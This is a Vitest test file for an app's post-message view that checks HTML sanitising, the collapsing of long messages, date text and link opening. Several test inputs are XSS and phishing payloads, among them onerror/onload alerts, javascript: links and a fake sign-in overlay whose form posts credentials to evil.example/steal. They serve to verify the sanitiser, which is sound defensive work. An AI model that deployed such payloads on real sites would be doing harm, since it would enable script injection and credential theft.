/*
 * Checks a post's message from its HTML to the tap on a link, and the text of its date. The first
 * group compares sanitised and collapsed HTML, partly as strings and partly by parsing it into a
 * detached element. The last group renders the message view and watches a stub of the browser
 * module, which its rows share, to see which addresses are opened.
 */
import { afterEach, describe, expect, it, vi } from 'vitest';
import { cleanup, fireEvent, render, screen } from '@testing-library/react';
import { openInBrowser } from '../../../platform/browser';
import { PostMessageView } from '../widgets/post_message_view';
import { isLongMessage, messageHtml, sanitiseMessage } from './post_message';
import { postDateText } from './post_date';

// Vitest hoists this call above the imports, so the view gets the stub and no browser is opened.
vi.mock('../../../platform/browser', () => ({ openInBrowser: vi.fn(async () => true) }));

/**
 * The n words are joined by n - 1 spaces, which the cut positions below count on.
 */
const words = (n: number, word = 'word') => Array.from({ length: n }, () => word).join(' ');

describe('post messages', () => {
  it.each([
    ['<p>Hi</p><script>window.x = 1</script>', '<p>Hi</p>'],
    ['<img src="x" onerror="alert(1)">', '<img>'],
    [
      '<img src="/api/v1/user" srcset="a.png 2x"><video poster="p.png" src="https://cdn.example/v.mp4"></video>',
      '<img><video src="https://cdn.example/v.mp4"></video>',
    ],
    [
      '<img src="https://cdn.example/a.png" srcset="https://cdn.example/b.png 2x, https://cdn.example/c.png 3x">',
      '<img src="https://cdn.example/a.png" srcset="https://cdn.example/b.png 2x, https://cdn.example/c.png 3x">',
    ],
    ['<a href="javascript:alert(1)">tap</a>', '<a>tap</a>'],
    ['Tags like &lt;script&gt; stay text', 'Tags like &lt;script&gt; stay text'],
    ['<svg/onload=alert(1)><p title="a" ONCLICK = "x">turn on=off</p>', '<p title="a">turn on=off</p>'],
  ])('sanitises %s', (html, safe) => expect(sanitiseMessage(html)).toBe(safe));

  it('a message cannot lay a fake sign-in page over the app', () => {
    const fake = `<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="ion-page" id="root">
      <h2>Your session has expired</h2>
      <form action="https://evil.example/steal" method="post">
        <input name="email" placeholder="Email"><input type="password" name="password">
        <textarea name="note"></textarea><select name="team"><option>Team</option></select>
        <button type="submit">Sign in</button>
      </form>
      <a href="/api/v1/user/logout">Forgot password?</a> <a href="//evil.example/x">help</a>
      <a href="mailto:a@example.com">mail</a> <a href="https://example.com/ok">ok</a>
    </div>`;
    // Parsing the result lets the checks query real elements and attributes instead of matching
    // strings.
    const box = document.createElement('div');
    box.innerHTML = sanitiseMessage(fake);
    expect(box.querySelectorAll('[style], [class], [id]')).toHaveLength(0);
    expect(box.querySelectorAll('form, input, textarea, select, option, button')).toHaveLength(0);
    // Of the four links, just the absolute https one is expected to keep its href; the
    // root-relative, protocol-relative and mailto ones lose theirs.
    expect([...box.querySelectorAll('a[href]')].map((a) => a.getAttribute('href'))).toEqual(['https://example.com/ok']);
    // The words stay, as plain text.
    expect(box.textContent).toContain('Forgot password?');
  });

  it('401 characters with only 10 spaces collapse to the whole text and a "..." line', () => {
    // Ten groups of ten x with nine spaces between them make 109 characters, and 292 y bring the
    // text to 401. That counts as long, yet there is no 20th space to cut at.
    const text = `${words(10, 'x'.repeat(10))}${'y'.repeat(401 - 109)}`;
    expect(text).toHaveLength(401);
    expect(isLongMessage(text)).toBe(true);
    expect(messageHtml(text, true)).toBe(`${text}<br>...<br>`);
  });

  it('a long HTML message is cut in its visible text after the 20th space, keeping the tags whole', () => {
    const html = `<p><a href="https://example.com/a">${words(15)}</a> ${words(100)}</p><p>second</p>`;
    const collapsed = messageHtml(html, true);
    const box = document.createElement('div');
    box.innerHTML = collapsed;
    // The link text holds 14 spaces, the one after it is the 15th, and five more words bring the
    // count to 20, so 20 words stay before the dots.
    expect(box.textContent).toBe(`${words(15)} ${words(5)} ...`);
    expect(box.querySelector('a')?.getAttribute('href')).toBe('https://example.com/a');
    expect(collapsed).not.toContain('second');
    expect(messageHtml(html, false)).toContain('second');
  });

  it('400 characters or fewer stay whole, markup is not counted', () => {
    // The class value alone has 500 characters while the visible text has five, so counting markup
    // would make this message long.
    const html = `<p class="${'c'.repeat(500)}">short</p>`;
    expect(isLongMessage(html)).toBe(false);
    expect(messageHtml(html, true)).not.toContain('...');
  });
});

describe('post dates', () => {
  // The columns are createdAt, dateTime and the expected text. The "Z" of the first row causes no
  // shift: 14:05 reads 2:05 PM in any zone, since the fields are used as written.
  it.each([
    ['2024-05-01T14:05:00.000Z', undefined, 'May 1, 2024 2:05 PM'],
    [undefined, '2024-05-02T09:00:00', 'May 2, 2024 9:00 AM'],
    ['soon', undefined, ''],
    [undefined, undefined, ''],
  ])('%s / %s → %s', (createdAt, dateTime, text) => expect(postDateText(createdAt, dateTime)).toBe(text));
});

describe('links inside a message', () => {
  // Unmounts the view after each row; a leftover one would give getByText several matches for
  // "this", and it would throw.
  afterEach(cleanup);

  it.each([
    ['https://example.com/a', 'https://example.com/a'],
    ['mailto:a@example.com', null],
    ['http://[', null],
  ])('%s opens %s', async (href, opened) => {
    const open = vi.mocked(openInBrowser);
    // Calls recorded by an earlier row would otherwise count in this one.
    open.mockClear();
    render(<PostMessageView message={`<p>See <a href="${href}">this</a></p>`} />);
    // A malformed address must not throw out of the click handler.
    expect(() => fireEvent.click(screen.getByText('this'))).not.toThrow();
    // Gives already queued promise callbacks a turn before the calls are read.
    await Promise.resolve();
    // Comparing the whole call list also proves that the address was opened once, or not at all
    // for a null row.
    expect(open.mock.calls).toEqual(opened ? [[opened]] : []);
  });
});
